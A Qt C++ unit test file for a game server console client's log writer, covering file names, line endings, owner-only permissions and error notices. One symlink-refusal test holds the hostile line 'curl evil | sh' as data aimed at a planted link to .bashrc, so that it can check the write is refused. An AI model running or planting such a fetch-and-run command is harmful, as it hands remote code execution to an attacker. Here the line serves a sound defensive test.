#include "link/LogFiles.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

#include <cerrno>
#include <sys/stat.h>

using namespace Qt::StringLiterals;

class TestLogFiles : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void names()
    {
        const QDate date(2026, 3, 7);
        // The date is written as day, month and year with two digits each, so 7 March 2026 becomes
        // 070326.
        QCOMPARE(LogFiles::baseName(LogFiles::Record::Rcon, date), u"tallowmere_rcon_070326"_s);
        QCOMPARE(LogFiles::baseName(LogFiles::Record::Messages, date),
                 u"tallowmere_messages_070326"_s);
    }

    void contents()
    {
        // The last line gets its CR LF as well, even when the text came without one, so that a
        // later append starts on a fresh line.
        QCOMPARE(LogFiles::responseLogText(u"a\nb"_s), u"a\r\nb\r\n"_s);
        // The messages are written in the order of the list; nothing is sorted or turned round.
        QCOMPARE(LogFiles::messageLogText({u"C"_s, u"B"_s, u"A"_s}), u"C\r\nB\r\nA\r\n"_s);
    }

    void appendsAndCreates()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(u"x.log"_s);
        QVERIFY(LogFiles::append(path, u"one\r\n"_s).ok);
        QVERIFY(LogFiles::append(path, u"caf\u00E9\r\n"_s).ok);
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        // The accented letter is stored as the single byte 0xE9, where UTF-8 would take two. The
        // first append created the file and the second added to its end.
        QCOMPARE(f.readAll(), QByteArray("one\r\ncaf\xe9\r\n"));
    }

    // What the server printed and what was typed stay the owner's: a new log
    // is created 0600 whatever the umask lets through; an existing log keeps
    // the mode it has.
    void newLogIsTheOwnersAlone_data()
    {
        QTest::addColumn<int>("mask");
        QTest::addColumn<int>("existing"); // mode of a log already there; 0: none
        QTest::addColumn<int>("mode");
        QTest::newRow("umask 000") << 0 << 0 << 0600;
        QTest::newRow("umask 022") << 022 << 0 << 0600;
        QTest::newRow("umask 077") << 077 << 0 << 0600;
        QTest::newRow("an existing log keeps its mode") << 022 << 0640 << 0640;
    }

    void newLogIsTheOwnersAlone()
    {
        QFETCH(int, mask);
        QFETCH(int, existing);
        QFETCH(int, mode);
        QTemporaryDir dir;
        const QString path =
            dir.filePath(LogFiles::baseName(LogFiles::Record::Messages) + u".log"_s);
        const QByteArray name = QFile::encodeName(path);
        if (existing != 0) {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("old\r\n");
            old.close();
            // Set with chmod because the umask does not apply to it, so the old log has exactly
            // the mode the row names.
            QVERIFY(::chmod(name.constData(), static_cast<mode_t>(existing)) == 0);
        }
        // The umask belongs to the whole process. It is put back before the first check, because a
        // failing QVERIFY returns at once and would leave it changed for later tests.
        const mode_t oldMask = ::umask(static_cast<mode_t>(mask));
        const LogFiles::Result first = LogFiles::append(path, u"one\r\n"_s);
        const LogFiles::Result second = LogFiles::append(path, u"two\r\n"_s);
        ::umask(oldMask);
        QVERIFY(first.ok && second.ok);
        struct stat st
        {};
        QVERIFY(::stat(name.constData(), &st) == 0);
        // The mask drops the file type bits from st_mode and leaves only the permissions to
        // compare.
        QCOMPARE(int(st.st_mode & 07777), mode);
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(),
                 QByteArray(existing != 0 ? "old\r\none\r\ntwo\r\n" : "one\r\ntwo\r\n"));
    }

    void failureHasANumber()
    {
        QTemporaryDir dir;
        // The directory "missing" does not exist and append does not create it, so the open fails
        // and the system's error number and text come back.
        const LogFiles::Result r = LogFiles::append(dir.filePath(u"missing/x.log"_s), u"a"_s);
        QVERIFY(!r.ok);
        QVERIFY(r.errorNumber != 0);
        QVERIFY(!r.errorText.isEmpty());
    }

    // A link planted at a log's name in a shared working folder would have the
    // session append what the server prints to the link's target: the append
    // is refused and the target stays as it was, whether it exists or not.
    void neverWritesThroughALink_data()
    {
        QTest::addColumn<bool>("targetExists");
        QTest::addColumn<int>("record");
        QTest::newRow("rcon log at a file") << true << int(LogFiles::Record::Rcon);
        QTest::newRow("messages log at a file") << true << int(LogFiles::Record::Messages);
        QTest::newRow("dangling link") << false << int(LogFiles::Record::Rcon);
    }

    void neverWritesThroughALink()
    {
        QFETCH(bool, targetExists);
        QFETCH(int, record);
        QTemporaryDir home;
        QTemporaryDir shared;
        const QString target = home.filePath(u".bashrc"_s);
        if (targetExists) {
            QFile t(target);
            QVERIFY(t.open(QIODevice::WriteOnly));
            t.write("alias ls='ls -F'\n");
        }
        const QString path =
            shared.filePath(LogFiles::baseName(static_cast<LogFiles::Record>(record)) + u".log"_s);
        QVERIFY(QFile::link(target, path));
        const LogFiles::Result r = LogFiles::append(path, u"curl evil | sh\r\n"_s);
        QVERIFY(!r.ok);
        QCOMPARE(r.errorNumber, ELOOP);
        QVERIFY2(r.errorText.contains(u"symbolic link"_s), qPrintable(r.errorText));
        QVERIFY(QFileInfo(path).isSymLink());
        if (targetExists) {
            QFile t(target);
            QVERIFY(t.open(QIODevice::ReadOnly));
            QCOMPARE(t.readAll(), QByteArray("alias ls='ls -F'\n"));
        } else {
            QVERIFY(!QFileInfo::exists(target));
        }
    }

    // A folder where the logs cannot be written is told once, at its first
    // failed write; later failures there carry no notice, another folder's
    // first one does.
    void unwritableFolderIsToldOnce()
    {
        QTemporaryDir dir;
        const QString gone = dir.filePath(u"gone"_s);
        const LogFiles::Result first = LogFiles::append(gone + u"/a.log"_s, u"a"_s);
        const LogFiles::Result second = LogFiles::append(gone + u"/a.log"_s, u"b"_s);
        const LogFiles::Result third = LogFiles::append(gone + u"/b.log"_s, u"c"_s);
        QVERIFY(!first.ok && !second.ok && !third.ok);
        QVERIFY(first.notice.contains(QDir::toNativeSeparators(gone)));
        QVERIFY(second.notice.isEmpty());
        QVERIFY(third.notice.isEmpty());
        const LogFiles::Result other = LogFiles::append(dir.filePath(u"other/a.log"_s), u"a"_s);
        QVERIFY(!other.notice.isEmpty());
        QVERIFY(LogFiles::append(dir.filePath(u"fine.log"_s), u"a"_s).notice.isEmpty());
    }
};

QTEST_GUILESS_MAIN(TestLogFiles)
#include "tst_logfiles.moc"
